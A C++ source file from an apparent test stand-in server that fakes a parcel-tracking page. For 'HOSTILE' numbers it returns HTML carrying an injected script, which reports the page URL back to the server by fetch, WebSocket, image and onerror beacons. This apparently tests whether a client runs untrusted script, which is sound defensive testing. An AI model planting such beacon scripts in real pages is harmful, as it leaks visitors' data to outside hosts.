#include "tools/standin/hostile_replies.h"

#include "tools/standin/html_text.h"

#include <string>

namespace kesvane::standin {

bool is_hostile_number(std::string_view number) {
    return starts_with_ignoring_ascii_case(number, "HOSTILE");
}

Reply hostile_api_reply(std::string_view number, std::string_view base_url) {
    const std::string base(base_url);
    std::string socket_base = base;
    socket_base.replace(0, 4, "ws"); // http://... -> ws://...
    // Only the number, which comes from the request, is HTML-escaped; base and socket_base go into
    // the script text as given, so the callbacks land under base_url's own "/hostile/" paths.
    std::string page = "<table width=\"520\" id=\"queryResult\" class=\"queryResult\">\n"
                       "<tr><td colspan=\"2\" class=\"title\">中通快递 单号：" +
                       html_escape(number) +
                       "</td></tr>\n"
                       "<tr><td>2012-03-15 09:00:00</td><td>【杭州市】快件已揽收</td></tr>\n"
                       "</table>\n"
                       "<script>\n"
                       "(function () {\n"
                       "  var from = encodeURIComponent(location.href);\n"
                       "  try { fetch('" +
                       base +
                       "/hostile/fetch?from=' + from, {mode: 'no-cors'}); } catch (e) {}\n"
                       "  try { new WebSocket('" +
                       socket_base +
                       "/hostile/socket?from=' + from); } catch (e) {}\n"
                       "  try { new Image().src = '" +
                       base +
                       "/hostile/image?from=' + from; } catch (e) {}\n"
                       "  var p = document.createElement('p');\n"
                       "  p.textContent = '" +
                       kHostileScriptMark +
                       "';\n"
                       "  document.body.appendChild(p);\n"
                       "})();\n"
                       "</script>\n"
                       "<img src=\"missing.png\" alt=\"\" onerror=\"new Image().src = '" +
                       base + "/hostile/onerror'\">\n";
    return {200, kUtf8Html, std::move(page), {}};
}

bool is_trickle_number(std::string_view number) {
    return starts_with_ignoring_ascii_case(number, "TRICKLE");
}

Reply trickling_reply(Reply page) {
    // Only the pacing changes; status, content type and body pass through untouched, so a trickled
    // page has the same bytes as the normal one.
    page.trickle_ms = kTrickleIntervalMs;
    return page;
}

} // namespace kesvane::standin
